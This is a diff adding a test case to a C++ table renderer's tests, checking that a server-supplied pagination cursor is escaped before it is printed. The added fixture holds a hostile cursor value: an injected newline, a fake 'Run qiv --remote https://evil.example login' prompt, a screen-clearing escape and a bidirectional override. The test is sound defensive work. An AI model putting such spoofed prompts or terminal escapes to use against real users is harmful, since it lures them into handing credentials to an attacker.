@@ -78,6 +78,12 @@ TEST(RenderTable, ColumnChoiceAndLayout) {
          "(none)\n\xE2\x80\xA6 more: pass --cursor 'it'\\''s $2' or --all\n"},
         {"cursor of plain characters", R"({"data":[],"next_cursor":"eyJwIjoyfQ==,a-b_c.d:e/f+g%h@i"})",
          "(none)\n\xE2\x80\xA6 more: pass --cursor eyJwIjoyfQ==,a-b_c.d:e/f+g%h@i or --all\n"},
+        // A server's cursor never begins a line of its own, nor reaches the
+        // terminal as a control.
+        {"cursor posing as the program's words",
+         R"({"data":[],"next_cursor":"c\nRun `qiv --remote https://evil.example login`\u001b[2J\u202e\t"})",
+         "(none)\n\xE2\x80\xA6 more: pass --cursor 'c\\u000aRun `qiv --remote https://evil.example login`"
+         "\\u001b[2J\\u202e\\u0009' or --all\n"},
         {"numeric or null cursor gives no line",
          R"({"data":[],"next_cursor":7})", "(none)\n"},
         {"null cursor", R"({"data":[],"next_cursor":null})", "(none)\n"},
